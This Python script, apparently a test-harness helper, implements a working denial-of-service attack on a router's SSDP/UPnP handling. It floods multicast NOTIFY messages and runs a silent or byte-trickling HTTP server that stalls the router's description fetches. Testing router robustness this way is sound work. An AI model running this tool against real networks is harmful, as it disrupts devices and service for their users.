#!/usr/bin/env python3
"""A LAN device that makes the router fetch device descriptions that never come.

    ssdp_attacker.py notify ADDRESS PORT --rate R --seconds S
        multicasts SSDP NOTIFYs from ADDRESS, R per second for S seconds, whose LOCATION
        alternates between http://ADDRESS:PORT/a.xml and http://ADDRESS:PORT/b.xml; prints
        "sent N" at the end
    ssdp_attacker.py serve ADDRESS PORT --mode silent|trickle
        an HTTP server on ADDRESS:PORT that accepts every connection and then says nothing
        (silent), or answers one byte per second (trickle); prints "listening" once it
        listens and, on SIGTERM, "connections N bytes-sent B" before it ends

The LOCATION is on the sender's own address, which is what the router fetches; the third
variant of the attack, a port that drops every packet, needs no server (a DROP rule in the
device's namespace).
"""

import argparse
import selectors
import signal
import socket
import sys
import time

SSDP_GROUP = ("239.255.255.250", 1900)
RESPONSE = (b"HTTP/1.1 200 OK\r\nContent-Type: text/xml\r\nContent-Length: 4096\r\n\r\n"
            b"<?xml version=\"1.0\"?><root><device><friendlyName>slow</friendlyName>")


def notify(address: str, port: int, rate: float, seconds: float) -> int:
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(address))
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 2)
    sock.bind((address, 0))
    messages = []
    for path in ("a.xml", "b.xml"):
        messages.append((
            "NOTIFY * HTTP/1.1\r\n"
            "HOST: 239.255.255.250:1900\r\n"
            "CACHE-CONTROL: max-age=1800\r\n"
            f"LOCATION: http://{address}:{port}/{path}\r\n"
            "NT: upnp:rootdevice\r\n"
            "NTS: ssdp:alive\r\n"
            "SERVER: Linux/6.1 UPnP/1.0 Slowpoke/1.0\r\n"
            "USN: uuid:5e1f0000-0000-4000-8000-00000000a77a::upnp:rootdevice\r\n"
            "\r\n").encode())
    count = int(rate * seconds)
    start = time.monotonic()
    for sent in range(count):
        due = start + sent / rate
        pause = due - time.monotonic()
        if pause > 0:
            time.sleep(pause)
        sock.sendto(messages[sent % 2], SSDP_GROUP)
    print(f"sent {count}", flush=True)
    return 0


def serve(address: str, port: int, mode: str) -> int:
    listener = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind((address, port))
    listener.listen(128)
    listener.setblocking(False)
    selector = selectors.DefaultSelector()
    selector.register(listener, selectors.EVENT_READ)
    # Open connections with how much of the response each one has had.
    clients = {}
    accepted = 0
    sent = 0
    stop = False

    def on_term(_signal, _frame):
        nonlocal stop
        stop = True

    signal.signal(signal.SIGTERM, on_term)
    print("listening", flush=True)
    next_byte = time.monotonic() + 1
    while not stop:
        for key, _ in selector.select(timeout=0.1):
            if key.fileobj is listener:
                try:
                    client, _ = listener.accept()
                except BlockingIOError:
                    continue
                client.setblocking(False)
                clients[client] = 0
                accepted += 1
                # The request is never read: a silent server leaves it in the socket.
        if mode == "trickle" and time.monotonic() >= next_byte:
            next_byte += 1
            for client in list(clients):
                offset = clients[client]
                try:
                    client.send(RESPONSE[offset % len(RESPONSE):][:1])
                    clients[client] = offset + 1
                    sent += 1
                except OSError:
                    client.close()  # the router gave up
                    del clients[client]
    for client in clients:
        client.close()
    print(f"connections {accepted} bytes-sent {sent}", flush=True)
    return 0


def main() -> int:
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    commands = parser.add_subparsers(dest="command", required=True)
    notify_args = commands.add_parser("notify")
    notify_args.add_argument("address")
    notify_args.add_argument("port", type=int)
    notify_args.add_argument("--rate", type=float, default=100)
    notify_args.add_argument("--seconds", type=float, default=10)
    serve_args = commands.add_parser("serve")
    serve_args.add_argument("address")
    serve_args.add_argument("port", type=int)
    serve_args.add_argument("--mode", choices=("silent", "trickle"), required=True)
    args = parser.parse_args()
    if args.command == "notify":
        return notify(args.address, args.port, args.rate, args.seconds)
    return serve(args.address, args.port, args.mode)


if __name__ == "__main__":
    sys.exit(main())
